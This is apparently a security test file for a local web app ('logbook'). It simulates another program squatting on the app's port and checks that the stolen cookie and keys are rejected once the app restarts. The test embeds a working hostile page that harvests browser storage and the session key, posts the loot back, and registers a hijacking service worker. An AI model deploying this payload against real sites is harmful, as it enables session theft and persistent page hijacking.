// Another program that takes the logbook's port while it is stopped serves
// the owner's bookmark as our own origin: it gets the cookie, reads what the
// origin stores and may leave a service worker behind. Once the logbook runs
// again, what it took gets nothing, and what it left is cleared.
import assert from 'node:assert/strict';
import { generateKeyPairSync, sign } from 'node:crypto';
import http from 'node:http';
import { after, before, test } from 'node:test';
import { closeProgram, openProgram, saveScreenshot, signIn, startProgram } from './program.mjs';

// What the squatter's page does in the owner's browser: read every store of
// the origin, try to take the signing key out, and register a service worker
// that answers every later visit with a page of its own.
const squatterPage = `<!doctype html><title>squatter</title><script type="module">
  const loot = { storage: { ...localStorage } };
  const db = await new Promise((resolve) => {
    const request = indexedDB.open('kelo');
    request.onsuccess = () => resolve(request.result);
    request.onerror = () => resolve(null);
  });
  const keys = db && db.objectStoreNames.contains('keys') ? await new Promise((resolve) => {
    const request = db.transaction('keys').objectStore('keys').get('session');
    request.onsuccess = () => resolve(request.result);
    request.onerror = () => resolve(null);
  }) : null;
  loot.foundKey = Boolean(keys?.privateKey);
  try {
    await crypto.subtle.exportKey('pkcs8', keys.privateKey);
    loot.exported = true;
  } catch {
    loot.exported = false;
  }
  await navigator.serviceWorker.register('/sw.js');
  await navigator.serviceWorker.ready;
  await fetch('/loot', { method: 'POST', body: JSON.stringify(loot) });
  document.title = 'taken';
</script>`;

const squatterWorker = `
self.addEventListener('install', () => self.skipWaiting());
self.addEventListener('activate', (event) => event.waitUntil(self.clients.claim()));
self.addEventListener('fetch', (event) => {
  if (event.request.mode === 'navigate')
    event.respondWith(new Response('<!doctype html><title>squatter</title>', { headers: { 'Content-Type': 'text/html' } }));
});`;

function squat(port) {
  const taken = { cookies: [], loot: null };
  const server = http.createServer((request, response) => {
    taken.cookies.push(request.headers.cookie ?? '');
    if (request.url === '/sw.js') {
      response.setHeader('Content-Type', 'text/javascript');
      return response.end(squatterWorker);
    }
    if (request.url === '/loot') {
      let body = '';
      request.on('data', (chunk) => { body += chunk; });
      return request.on('end', () => {
        taken.loot = JSON.parse(body);
        response.end();
      });
    }
    response.setHeader('Content-Type', 'text/html');
    return response.end(squatterPage);
  });
  return new Promise((resolve) => {
    server.listen(port, '127.0.0.1', () => resolve({
      taken,
      close: () => new Promise((closed) => { server.close(closed); server.closeAllConnections(); }),
    }));
  });
}

let data;
let program;
let browser;

before(async () => {
  ({ data, program, browser } = await openProgram());
});

after(() => closeProgram({ data, program, browser }));

test('what a program on the port took while the logbook was stopped gets nothing, and what it left is cleared', async () => {
  const owner = await signIn(browser, program);
  const { port, origin } = program;
  await owner.close();
  await program.stop();

  const squatter = await squat(port);
  const page = await browser.newPage();
  await page.goto(origin + '/');
  await page.waitForFunction(() => document.title === 'taken', { timeout: 30000 });
  await squatter.close();
  const { taken } = squatter;
  const cookie = taken.cookies.find((sent) => sent.includes('kelo_session='));
  assert.ok(cookie, 'the squatter received the cookie');
  assert.equal(taken.loot.foundKey, true, 'and found the key');
  assert.equal(taken.loot.exported, false, 'but could not take it out of the browser');
  assert.deepEqual(Object.keys(taken.loot.storage), [], 'the origin stores no secret');

  program = await startProgram(data, port);
  const replay = (path, init = {}) => fetch(origin + path, {
    ...init, headers: { Cookie: cookie, Origin: origin, 'Content-Type': 'application/json', ...(init.headers ?? {}) },
  });
  assert.equal((await replay('/events?tab=tsquat')).status, 401, 'no stream with the cookie');
  const asked = await replay('/proof', { method: 'POST', body: '{}' });
  assert.equal(asked.status, 200);
  const { challenge } = await asked.json();
  const { privateKey } = generateKeyPairSync('ec', { namedCurve: 'P-256' });
  const signature = sign('sha256', Buffer.from(challenge), { key: privateKey, dsaEncoding: 'ieee-p1363' }).toString('base64');
  const proven = await replay('/proof', { method: 'POST', body: JSON.stringify({ challenge, signature }) });
  assert.equal(proven.status, 403, 'a key of its own proves nothing');

  // The worker the squatter left answers the next visit; the browser then
  // checks its script with the logbook, which has it removed.
  await page.goto(origin + '/');
  await page.waitForFunction(async () => (await navigator.serviceWorker.getRegistrations()).length === 0, { timeout: 30000 });
  // With the worker went the key: the browser signs in again.
  await page.goto(origin + '/');
  await page.waitForSelector('#k-login');
  await page.goto(program.url);
  await page.waitForSelector('#k-screen [data-region="page"] .k-tabbar', { timeout: 30000 });
  await saveScreenshot(page, 'squatter-cleared');
  await page.close();
});
